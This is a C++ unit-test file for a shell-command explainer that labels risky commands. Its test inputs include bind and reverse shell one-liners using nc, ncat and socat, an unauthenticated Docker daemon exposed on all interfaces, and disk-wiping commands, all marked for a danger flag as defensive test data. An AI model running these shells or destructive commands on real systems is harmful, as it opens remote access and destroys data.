// The administration records (network, firewall, servers, databases, disks, RAID, volumes,
// containers, desktop tools): the lines that throw data away against their look-alikes, the
// secrets written on the line against the prompts, what the describers say of one value, the
// short and long sub-command forms, and a few texts in English.
#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "core/engine/quillo.h"
#include "core/i18n.h"
#include "support.h"

namespace {

using quillo::testing::engine;
using quillo::testing::firstCommand;
using quillo::testing::LangGuard;

using namespace quillo;
using Strings = std::vector<std::string>;

// Every notice of a line, the command parts' and the line's own: "level" per notice.
Strings levels(const std::string& line) {
  Strings out;
  ExplainResult result = engine().explain(line, Shell::bash);
  for (const auto& n : result.warnings) out.push_back(std::string(levelName(n.level)));
  for (const auto& part : result.parts)
    for (const auto& n : part.warnings) out.push_back(std::string(levelName(n.level)));
  return out;
}

bool has(const Strings& list, const std::string& value) {
  for (const auto& v : list)
    if (v == value) return true;
  return false;
}

Strings items(const ExplainPart& part) {
  Strings out;
  for (const auto& it : part.items) out.push_back(it.raw + " = " + it.desc.str());
  return out;
}

bool understood(const ExplainPart& part) {
  if (!part.known || !part.complete) return false;
  for (const auto& it : part.items)
    if (it.unknown) return false;
  return true;
}

// What throws data away is a danger; what only looks at it, or grows it, is none.
TEST(AdminRecords, DataThrownAwayAgainstLookAlikes) {
  const struct {
    const char* line;
    bool danger;
  } cases[] = {
      {"sudo lvremove /dev/vg0/data", true},
      {"sudo vgremove vg0", true},
      {"sudo pvremove /dev/sdb1", true},
      {"sudo lvreduce -L 5G vg0/data", true},
      {"sudo lvresize -L -10G vg0/data", true},
      {"sudo lvresize -L +10G vg0/data", false},
      {"sudo lvextend -r -L +5G vg0/data", false},
      {"sudo lvs -a", false},
      {"sudo mdadm --create /dev/md0 --level=1 --raid-devices=2 /dev/sdb1 /dev/sdc1", true},
      {"sudo mdadm -C /dev/md0 -l 1 -n 2 /dev/sdb1 /dev/sdc1", true},
      {"sudo mdadm --zero-superblock /dev/sdb1", true},
      {"sudo mdadm --detail /dev/md0", false},
      {"sudo cryptsetup luksFormat /dev/sdb1", true},
      {"sudo cryptsetup erase /dev/sdb1", true},
      {"sudo cryptsetup open /dev/sdb1 coffre", false},
      {"sudo cryptsetup luksDump /dev/sdb1", false},
      {"sudo btrfs subvolume delete /mnt/data/@home", true},
      {"sudo btrfs sub del /mnt/data/@home", true},
      {"sudo btrfs subvolume list /mnt/data", false},
      {"sudo nft list ruleset", false},
      {"sudo iptables -A INPUT -p tcp --dport 22 -j ACCEPT", false},
      {"sudo iptables -P INPUT DROP", true},
      {"sudo sgdisk --zap-all /dev/sda", true},
      {"sudo sgdisk -p /dev/sda", false},
      {"sudo badblocks -wsv /dev/sdc", true},
      {"sudo badblocks -sv /dev/sdc", false},
      {"nc -lvnp 4444 -e /bin/bash", true},
      {"nc -zv example.org 443", false},
      {"ncat -e /bin/bash 203.0.113.7 4444", true},
      {"socat TCP-LISTEN:4444,fork EXEC:/bin/bash", true},
      {"socat TCP-LISTEN:8080,fork TCP:localhost:80", false},
      {"sudo dockerd -H tcp://0.0.0.0:2375", true},
      {"dockerd -H tcp://127.0.0.1:2375", false},
      {"sudo service ssh stop", true},
      {"sudo service ssh restart", false},
  };
  for (const auto& c : cases) EXPECT_EQ(has(levels(c.line), "danger"), c.danger) << c.line;
}

// A password written on the line is a caution; asking for it, or reading it from elsewhere, is none.
// The machine switched off is a caution too.
TEST(AdminRecords, SecretsAndSwitchingOff) {
  const struct {
    const char* line;
    bool caution;
  } cases[] = {
      {"mysql -u root -pS3cret shop", true},
      {"mysql -u root -p shop", false},
      {"mysqldump -u root --password=S3cret shop", true},
      {"mysqladmin -u root -p status", false},
      {"sshpass -p hunter2 ssh marie@server", true},
      {"sshpass -e ssh marie@server", false},
      {"smbclient //nas/photos -U marie%hunter2", true},
      {"smbclient //nas/photos -U marie", false},
      {"psql postgresql://app:hunter2@db.example.net/shop", true},
      {"psql -U app -h db.example.net shop", false},
      {"wget --password=hunter2 https://example.net/f", true},
      {"wget --ask-password --user=marie https://example.net/f", false},
      {"sudo poweroff", true},
      {"sudo poweroff -f", true},
      {"sudo halt -p", true},
      {"sudo telinit 6", true},
      {"sudo init 3", false},
  };
  for (const auto& c : cases) EXPECT_EQ(has(levels(c.line), "warn"), c.caution) << c.line;
}

// What one value does, in the words of the describers.
TEST(AdminRecords, DescribersSayWhatTheValueDoes) {
  const struct {
    const char* line;
    Strings expected;
  } cases[] = {
      {"tc qdisc add dev eth0 root netem delay 100ms loss 5%",
       {"dev eth0 = Carte réseau", "root = Discipline et ses réglages : à la sortie de la carte",
        "netem = Discipline et ses réglages : simule un réseau imparfait (délai, pertes)",
        "delay = Discipline et ses réglages : ajoute un délai à chaque paquet",
        "100ms = Discipline et ses réglages : 100 millisecondes",
        "loss = Discipline et ses réglages : perd une part des paquets",
        "5% = Discipline et ses réglages : 5 % des paquets"}},
      {"tc qdisc add dev eth0 root tbf rate 1mbit",
       {"dev eth0 = Carte réseau", "root = Discipline et ses réglages : à la sortie de la carte",
        "tbf = Discipline et ses réglages : limite le débit (seau à jetons)",
        "rate = Discipline et ses réglages : limite le débit",
        "1mbit = Discipline et ses réglages : 1 Mbit par seconde"}},
      {"iptables -A INPUT -j DROP",
       {"-A INPUT = Ajoute une règle à la fin de cette chaîne : ce qui arrive vers cette machine",
        "-j DROP = Ce que fait la règle : jette sans répondre"}},
      {"iptables -P FORWARD ACCEPT",
       {"-P FORWARD = Règle par défaut de cette chaîne (la valeur suit) : ce qui traverse la machine (routeur)",
        "ACCEPT = Chaîne, numéro de règle ou règle par défaut : laisse passer"}},
      {"nmap -p 1-1000 10.0.0.1",
       {"-p 1-1000 = Ports à tester : ports 1 à 1000", "10.0.0.1 = Machines ou réseau (192.168.1.0/24)"}},
      {"nmap -p22,80 10.0.0.1",
       {"-p22,80 = Ports à tester : ports 22, 80", "10.0.0.1 = Machines ou réseau (192.168.1.0/24)"}},
      {"socat - UNIX-CONNECT:/run/app.sock",
       {"- = Premier point : l'entrée et la sortie du terminal",
        "UNIX-CONNECT:/run/app.sock = Second point : se connecte au socket /run/app.sock"}},
      {"socat UDP-LISTEN:514 OPEN:/tmp/log,creat",
       {"UDP-LISTEN:514 = Premier point : attend les connexions sur le port 514",
        "OPEN:/tmp/log,creat = Second point : le fichier /tmp/log"}},
      {"lvextend -L +5G vg0/data", {"-L +5G = Taille : 5 Gio de plus", "vg0/data = Volume (groupe/volume)"}},
      {"lvcreate -L 512 -n tmp vg0",
       {"-L 512 = Taille : taille totale 512 Mio", "-n tmp = Nom du volume",
        "vg0 = Groupe (ou volume pour un instantané)"}},
      {"lvcreate -l 80%VG -n data vg0",
       {"-l 80%VG = Taille en blocs ou en part de la place : 80 % du groupe de volumes", "-n data = Nom du volume",
        "vg0 = Groupe (ou volume pour un instantané)"}},
      {"init 0", {"0 = Niveau : éteint la machine"}},
      {"service ssh reload", {"ssh = Service", "reload = Action : lui fait relire sa configuration"}},
      {"tcpdump -i any not port 22",
       {"-i any = Carte réseau : toutes les cartes", "not = Filtre des paquets : sauf",
        "port = Filtre des paquets : le port qui suit", "22 = Filtre des paquets"}},
      {"sysctl -w net.ipv4.ip_forward=1",
       {"-w = Change ces réglages (jusqu'au redémarrage)",
        "net.ipv4.ip_forward=1 = Réglages : la machine fait passer les paquets d'un réseau à l'autre (routeur)"}},
      {"cryptsetup open /dev/sdb1 coffre",
       {"open = Action : déverrouille le disque (il apparaît dans /dev/mapper)",
        "/dev/sdb1 = Disque, puis nom une fois déverrouillé", "coffre = Disque, puis nom une fois déverrouillé"}},
      {"getent hosts example.org", {"hosts = Base : les noms de machines", "example.org = Noms cherchés"}},
      {"btrfs filesystem resize -2G /mnt", {"-2G = Taille (+2G, -1G, max)", "/mnt = Chemin (monté)"}},
  };
  for (const auto& c : cases) {
    ExplainPart part = firstCommand(c.line);
    EXPECT_EQ(items(part), c.expected) << c.line;
    EXPECT_TRUE(understood(part)) << c.line;
  }
}

// The short forms and the other names people type lead to the same record; kubectl takes its
// namespace before the sub-command and runs what follows "--" in the container.
TEST(AdminRecords, ShortFormsAndOtherNames) {
  const struct {
    const char* line;
    const char* record;
  } cases[] = {
      {"tc q s dev eth0", "tc qdisc show"},
      {"tc qdisc", "tc qdisc show"},
      {"tc -s qdisc ls", "tc qdisc show"},
      {"tc qdisc replace dev eth0 root fq_codel", "tc qdisc change"},
      {"btrfs fi df /", "btrfs filesystem df"},
      {"btrfs sub list /", "btrfs subvolume list"},
      {"btrfs fi defrag -r /home", "btrfs filesystem defragment"},
      {"iptables-nft -L -n", "iptables"},
      {"apachectl -t", "apache2ctl"},
      {"mariadb -u root -p", "mysql"},
      {"fsck.ext4 -f /dev/sdb1", "e2fsck"},
      {"ncat -l 8080", "nc"},
      {"kubectl -n kube-system get pods", "kubectl get"},
      {"kubectl --context prod logs -f web-1", "kubectl logs"},
      {"systemd-analyze blame", "systemd-analyze blame"},
      {"mtr-tiny -r example.org", "mtr"},
  };
  for (const auto& c : cases) {
    ExplainResult result = engine().explain(c.line, Shell::bash);
    ASSERT_FALSE(result.parts.empty()) << c.line;
    const ExplainPart& part = result.parts.front();
    EXPECT_EQ(part.summary.str(), engine().bashRecord(c.record) ? engine().bashRecord(c.record)->summary : "?")
        << c.line;
    EXPECT_TRUE(understood(part)) << c.line;
  }

  ExplainPart exec = firstCommand("kubectl exec -it web-1 -- df -h");
  EXPECT_EQ(items(exec), (Strings{"-i = Garde l'entrée ouverte", "-t = Ouvre un terminal", "web-1 = Pod",
                                  "-- = Fin des options : la suite est prise telle quelle",
                                  "df -h = Commande à lancer dans le conteneur"}));
  ASSERT_FALSE(exec.nested.empty());
  EXPECT_EQ(exec.nested.front().label, "Dans le conteneur");
}

// A few lines read in English: no French text is left.
TEST(AdminRecords, EnglishTexts) {
  LangGuard en("en");
  const struct {
    const char* line;
    Strings expected;
  } cases[] = {
      {"lvextend -r -L +5G vg0/root",
       {"-r = Also grows or shrinks the file system", "-L +5G = Size: 5 GiB more", "vg0/root = Volume (group/volume)"}},
      {"nmap -sn -p- 10.0.0.0/24",
       {"-sn = Only looks for the machines that answer, without testing ports",
        "-p- = Ports to test: every port (1 to 65535)", "10.0.0.0/24 = Machines or network (192.168.1.0/24)"}},
      {"socat TCP-LISTEN:8080,fork TCP:localhost:80",
       {"TCP-LISTEN:8080,fork = First end: waits for connections on port 8080",
        "TCP:localhost:80 = Second end: connects to localhost, port 80"}},
  };
  for (const auto& c : cases) EXPECT_EQ(items(firstCommand(c.line)), c.expected) << c.line;
  EXPECT_EQ(firstCommand("tc qdisc show").summary.str(), "Shows the queues of the network cards.");
}

}  // namespace
